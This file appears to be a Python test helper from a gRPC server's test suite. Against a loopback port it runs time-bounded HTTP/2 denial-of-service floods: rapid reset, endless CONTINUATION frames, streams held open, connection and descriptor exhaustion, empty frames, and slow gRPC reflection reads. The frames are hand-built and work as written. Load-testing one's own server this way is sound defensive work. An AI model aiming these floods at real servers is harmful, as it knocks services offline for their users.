#!/usr/bin/python3
"""Floods of connections and HTTP/2 frames against a loopback port, each for
a bounded time; the attack tests run it under an unprivileged account.

    http2_attacks.py KIND PORT SECONDS

KIND: rapid-reset, continuation, many-streams, descriptors, uncounted-frames
or slow-reflection. Prints one JSON line: connections opened and bytes sent.
The frames are written by hand: an HTTP/2 library keeps to the protocol's
rules and will not send what these attacks send. Only the slow reader keeps
to them, so it is a real gRPC client.
"""
import json
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, WINDOW_UPDATE, CONTINUATION = 0x0, 0x1, 0x2, 0x3, 0x4, 0x8, 0x9
# A frame type HTTP/2 does not define: a receiver must ignore it.
UNKNOWN = 0xfa
END_STREAM, END_HEADERS = 0x1, 0x4
CANCEL = 0x8


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(name_index, value):
    """An HPACK literal without indexing, name from the static table."""
    value = value.encode()
    return bytes([name_index]) + bytes([len(value)]) + value


def literal_new(name, value):
    name, value = name.encode(), value.encode()
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


# POST, http, :path, :authority, content-type, te: a gRPC call's header block.
REQUEST = (b"\x83\x86" + literal(4, "/korvald.Korvald/GetStatus") + literal(1, "127.0.0.1") +
           b"\x0f\x10" + bytes([16]) + b"application/grpc" + literal_new("te", "trailers"))


class Stats:
    def __init__(self):
        self.lock = threading.Lock()
        self.connections = 0
        self.sent = 0

    def add(self, connections=0, sent=0):
        with self.lock:
            self.connections += connections
            self.sent += sent


def connect(port):
    s = socket.create_connection(("127.0.0.1", port), timeout=2)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    return s


def flood(port, until, stats, payload_for):
    """Opens connections one after another and sends what `payload_for`
    gives until the server closes each; bounded by `until`."""
    while time.monotonic() < until:
        try:
            s = connect(port)
        except OSError:
            time.sleep(0.01)
            continue
        stats.add(connections=1)
        try:
            s.sendall(PREFACE + frame(SETTINGS, 0, 0))
            n = 0
            while time.monotonic() < until:
                data = payload_for(n)
                s.sendall(data)
                stats.add(sent=len(data))
                n += 1
        except OSError:
            pass
        finally:
            s.close()


def streams(n, per, frames_for):
    """The n-th burst of `per` new streams, each written by `frames_for`."""
    out = bytearray()
    for i in range(per):
        stream = 2 * (n * per + i) + 1
        if stream >= 2 ** 31:
            break
        out += frames_for(stream)
    return bytes(out)


def rapid_reset(n):
    """A burst of streams, each opened and cancelled at once."""
    return streams(n, 200, lambda stream: frame(HEADERS, END_HEADERS, stream, REQUEST) +
                   frame(RST_STREAM, 0, stream, struct.pack(">I", CANCEL)))


def continuation(n):
    """One header block that never ends: HEADERS, then CONTINUATION for ever."""
    block = literal_new("x-fill", "y" * 100) * 150
    if n == 0:
        return frame(HEADERS, END_STREAM, 1, REQUEST + block)
    return frame(CONTINUATION, 0, 1, block)


def many_streams(n):
    """Streams opened and left open: their request never comes."""
    return streams(n, 100, lambda stream: frame(HEADERS, END_HEADERS, stream, REQUEST))


def uncounted(n):
    """Frames that carry nothing: zero-length DATA on a stream left open, a
    connection WINDOW_UPDATE of one byte, PRIORITY for an idle stream and a
    frame of an unknown type, 64 of each a burst."""
    opening = frame(HEADERS, END_HEADERS, 1, REQUEST) if n == 0 else b""
    return opening + (frame(DATA, 0, 1) + frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 1)) +
                      frame(PRIORITY, 0, 3, struct.pack(">IB", 1, 15)) + frame(UNKNOWN, 0, 0)) * 64


def in_threads(count, target, *args):
    threads = [threading.Thread(target=target, args=args) for _ in range(count)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()


def uncounted_frames(port, until, stats, connections=32):
    """`connections` connections at once, each sending only frames that
    carry nothing (`uncounted`) until the server closes it, then again."""
    in_threads(connections, flood, port, until, stats, uncounted)


REFLECTION = "/grpc.reflection.v1alpha.ServerReflection/ServerReflectionInfo"


def varint(value):
    out = bytearray()
    while True:
        low, value = value & 0x7f, value >> 7
        out.append(low | (0x80 if value else 0))
        if not value:
            return bytes(out)


def reflection_request(size):
    """A ServerReflectionRequest for the list of services whose `host` field
    is `size` bytes long; the reply echoes the whole request."""
    return b"\x0a" + varint(size) + b"h" * size + b"\x3a\x00"


def slow_reflection(port, until, stats, streams=256, size=1_900_000):
    """`streams` reflection streams on one connection, each sending one
    request of `size` bytes and never reading the reply, held until `until`."""
    import grpc  # only this flood needs it

    # Without the bandwidth probe the client's window stays at its first
    # size, so the replies stay with the server.
    channel = grpc.insecure_channel("127.0.0.1:%d" % port,
                                    options=[("grpc.enable_http_proxy", 0), ("grpc.http2.bdp_probe", 0)])
    method = channel.stream_stream(REFLECTION, request_serializer=lambda b: b, response_deserializer=lambda b: b)
    request = reflection_request(size)
    stats.add(connections=1)
    calls = []
    try:
        for _ in range(streams):
            if time.monotonic() >= until:
                break
            calls.append(method(iter([request]), timeout=max(1.0, until - time.monotonic())))
            stats.add(sent=len(request))
        time.sleep(max(0.0, until - time.monotonic()))
    finally:
        for call in calls:
            call.cancel()
        channel.close()


def descriptors(port, until, stats, most=3000):
    """Opens as many connections as it can and holds them; any the server
    closes are opened again."""
    held = []
    while time.monotonic() < until:
        held = [s for s in held if alive(s)]
        while len(held) < most and time.monotonic() < until:
            try:
                held.append(connect(port))
                stats.add(connections=1)
            except OSError:
                break
        time.sleep(0.05)
    for s in held:
        s.close()


def alive(s):
    try:
        s.setblocking(False)
        data = s.recv(65536)
        if data == b"":
            s.close()
            return False
        return True
    except BlockingIOError:
        return True
    except OSError:
        s.close()
        return False


def main():
    attack, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
    until = time.monotonic() + seconds
    stats = Stats()
    whole = {"descriptors": descriptors, "uncounted-frames": uncounted_frames, "slow-reflection": slow_reflection}
    if attack in whole:
        whole[attack](port, until, stats)
    else:
        payload = {"rapid-reset": rapid_reset, "continuation": continuation, "many-streams": many_streams}[attack]
        in_threads(4, flood, port, until, stats, payload)
    print(json.dumps({"attack": attack, "connections": stats.connections, "sent": stats.sent}))


if __name__ == "__main__":
    main()
